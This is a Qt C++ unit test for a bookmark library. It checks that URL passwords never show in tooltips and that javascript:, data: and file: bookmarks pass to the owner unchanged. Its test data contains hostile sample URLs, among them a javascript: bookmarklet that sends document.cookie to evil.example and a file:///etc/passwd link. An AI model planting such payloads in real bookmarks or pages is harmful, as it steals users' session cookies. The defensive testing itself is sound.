#include "managertestutils.h"

#include "velbookmarkaction.h"
#include "velbookmarkmanager.h"
#include "velbookmarkowner.h"

#include <QDesktopServices>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>

using namespace ManagerTest;

namespace
{
class RecordingOwner : public VelBookmarkOwner
{
public:
    void activateBookmark(const VelBookmark &bookmark, Qt::MouseButtons, Qt::KeyboardModifiers) override
    {
        activated.append(bookmark);
    }
    QList<VelBookmark> activated;
};

// A bookmark file with one bookmark whose "href" is exactly @p href.
QByteArray fileWithHref(const QByteArray &href)
{
    return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<xbel><bookmark href=\"" + href
        + "\"><title>T</title></bookmark></xbel>\n";
}
}

class UrlCatcher : public QObject
{
    Q_OBJECT
public:
    QList<QUrl> urls;
    Q_INVOKABLE void openUrl(const QUrl &url) { urls.append(url); }
};

class tst_HostileUrls : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void initTestCase();
    void init();
    void cleanup();
    void passwordsAreNeverShown_data();
    void passwordsAreNeverShown();
    void unusualSchemesReachTheOwnerUntouched_data();
    void unusualSchemesReachTheOwnerUntouched();
    void unusualSchemesWithoutOwnerGoToTheDesktop_data();
    void unusualSchemesWithoutOwnerGoToTheDesktop();

private:
    QTemporaryDir *m_dir = nullptr;
    UrlCatcher m_desktop;
    const QStringList m_schemes{QStringLiteral("javascript"), QStringLiteral("file"), QStringLiteral("data"),
                                QStringLiteral("https"), QStringLiteral("http"), QStringLiteral("ftp")};
};

void tst_HostileUrls::initTestCase()
{
    QStandardPaths::setTestModeEnabled(true);
}

// No test may start a real browser or file viewer.
void tst_HostileUrls::init()
{
    m_dir = new QTemporaryDir;
    QVERIFY2(m_dir->isValid(), qPrintable(m_dir->errorString()));
    m_desktop.urls.clear();
    for (const QString &scheme : m_schemes)
        QDesktopServices::setUrlHandler(scheme, &m_desktop, "openUrl");
}

void tst_HostileUrls::cleanup()
{
    for (const QString &scheme : m_schemes)
        QDesktopServices::unsetUrlHandler(scheme);
    delete m_dir;
    m_dir = nullptr;
}

void tst_HostileUrls::passwordsAreNeverShown_data()
{
    QTest::addColumn<QByteArray>("href");
    QTest::addColumn<QStringList>("secrets"); // forms of the password that must not show

    const QStringList plain{QStringLiteral("hunter2")};
    QTest::newRow("https") << QByteArray("https://user:hunter2@example.org/") << plain;
    QTest::newRow("no user name") << QByteArray("ftp://:hunter2@example.org/pub") << plain;
    QTest::newRow("port, query and fragment") << QByteArray("http://u:hunter2@[::1]:8080/x?y=1#z") << plain;
    QTest::newRow("encoded letter") << QByteArray("https://user:hunt%65r2@example.org/")
                                    << QStringList{QStringLiteral("hunter2"), QStringLiteral("hunt%65r2")};
    QTest::newRow("encoded delimiters") << QByteArray("https://user:p%40ss%3Aw0rd@example.org/")
                                        << QStringList{QStringLiteral("p@ss:w0rd"), QStringLiteral("p%40ss%3Aw0rd"), QStringLiteral("w0rd")};
    QTest::newRow("non-ASCII") << QByteArray("https://u:p%C3%A4ss@example.org/")
                               << QStringList{QStringLiteral("p\u00e4ss"), QStringLiteral("p%C3%A4ss")};
    QTest::newRow("space in the path") << QByteArray("https://user:hunter2@example.org/a b") << plain;
    QTest::newRow("file on a server") << QByteArray("file://user:hunter2@fileserver/share/doc.pdf") << plain;
    QTest::newRow("javascript with an authority") << QByteArray("javascript://user:hunter2@x/%0Aalert(1)") << plain;
    QTest::newRow("invalid host") << QByteArray("https://user:hunter2@exa mple.org/") << plain;
    QTest::newRow("invalid port") << QByteArray("https://user:hunter2@example.org:99999/") << plain;
}

// Tooltips and status tips show on hover, where anyone looking at the screen
// reads them.
void tst_HostileUrls::passwordsAreNeverShown()
{
    QFETCH(QByteArray, href);
    QFETCH(QStringList, secrets);

    const QString path = m_dir->filePath(QStringLiteral("bookmarks.xml"));
    QVERIFY(writeFile(path, fileWithHref(href)));
    VelBookmarkManager manager(path);
    VelBookmark bookmark = manager.root().first();
    QCOMPARE(bookmark.internalElement().attribute(QStringLiteral("href")).toUtf8(), href);

    for (bool described : {false, true}) {
        if (described)
            bookmark.setDescription(QStringLiteral("About it"));
        const VelBookmarkAction action(bookmark, nullptr, nullptr);
        const QStringList shown{action.text(), action.iconText(), action.toolTip(), action.statusTip(), action.whatsThis()};
        for (const QString &text : shown) {
            for (const QString &secret : secrets)
                QVERIFY2(!text.contains(secret, Qt::CaseInsensitive), qPrintable(text));
        }
        // The address itself is shown, without the password.
        if (bookmark.url().isValid())
            QVERIFY2(action.statusTip().contains(bookmark.url().host()), qPrintable(action.statusTip()));
    }
}

void tst_HostileUrls::unusualSchemesReachTheOwnerUntouched_data()
{
    QTest::addColumn<QByteArray>("href");

    QTest::newRow("javascript") << QByteArray("javascript:alert(document.cookie)");
    QTest::newRow("javascript with quotes") << QByteArray("javascript:void(open('https://evil.example/?'+document.cookie))");
    QTest::newRow("encoded javascript") << QByteArray("javascript:%61lert(1)");
    QTest::newRow("upper-case scheme") << QByteArray("JavaScript:alert(1)");
    QTest::newRow("data") << QByteArray("data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;");
    QTest::newRow("local file") << QByteArray("file:///etc/passwd");
    QTest::newRow("encoded local file") << QByteArray("file:///home/me/My%20Documents/a%23b.pdf");
    QTest::newRow("file on a server") << QByteArray("file://server/share/x");
    QTest::newRow("relative file") << QByteArray("file:relative/path");
}

// The owner decides what to do with such addresses; the library neither
// drops, rewrites nor opens them on its own.
void tst_HostileUrls::unusualSchemesReachTheOwnerUntouched()
{
    QFETCH(QByteArray, href);

    const QString path = m_dir->filePath(QStringLiteral("bookmarks.xml"));
    QVERIFY(writeFile(path, fileWithHref(href)));
    const QByteArray before = readFile(path);
    VelBookmarkManager manager(path);
    const VelBookmark bookmark = manager.root().first();
    const QString stored = bookmark.internalElement().attribute(QStringLiteral("href"));

    RecordingOwner owner;
    VelBookmarkAction action(bookmark, &owner, nullptr);
    action.trigger();
    QCOMPARE(owner.activated.size(), 1);
    QCOMPARE(owner.activated.at(0).internalElement(), bookmark.internalElement());
    QCOMPARE(owner.activated.at(0).internalElement().attribute(QStringLiteral("href")), stored);
    QCOMPARE(owner.activated.at(0).url(), QUrl(stored, QUrl::TolerantMode));
    QVERIFY(m_desktop.urls.isEmpty());
    QCOMPARE(readFile(path), before);
}

void tst_HostileUrls::unusualSchemesWithoutOwnerGoToTheDesktop_data()
{
    unusualSchemesReachTheOwnerUntouched_data();
}

void tst_HostileUrls::unusualSchemesWithoutOwnerGoToTheDesktop()
{
    QFETCH(QByteArray, href);

    const QString path = m_dir->filePath(QStringLiteral("bookmarks.xml"));
    QVERIFY(writeFile(path, fileWithHref(href)));
    VelBookmarkManager manager(path);
    const VelBookmark bookmark = manager.root().first();

    VelBookmarkAction action(bookmark, nullptr, nullptr);
    action.trigger();
    QCOMPARE(m_desktop.urls, QList<QUrl>{bookmark.url()});
}

QTEST_MAIN(tst_HostileUrls)
#include "tst_hostileurls.moc"
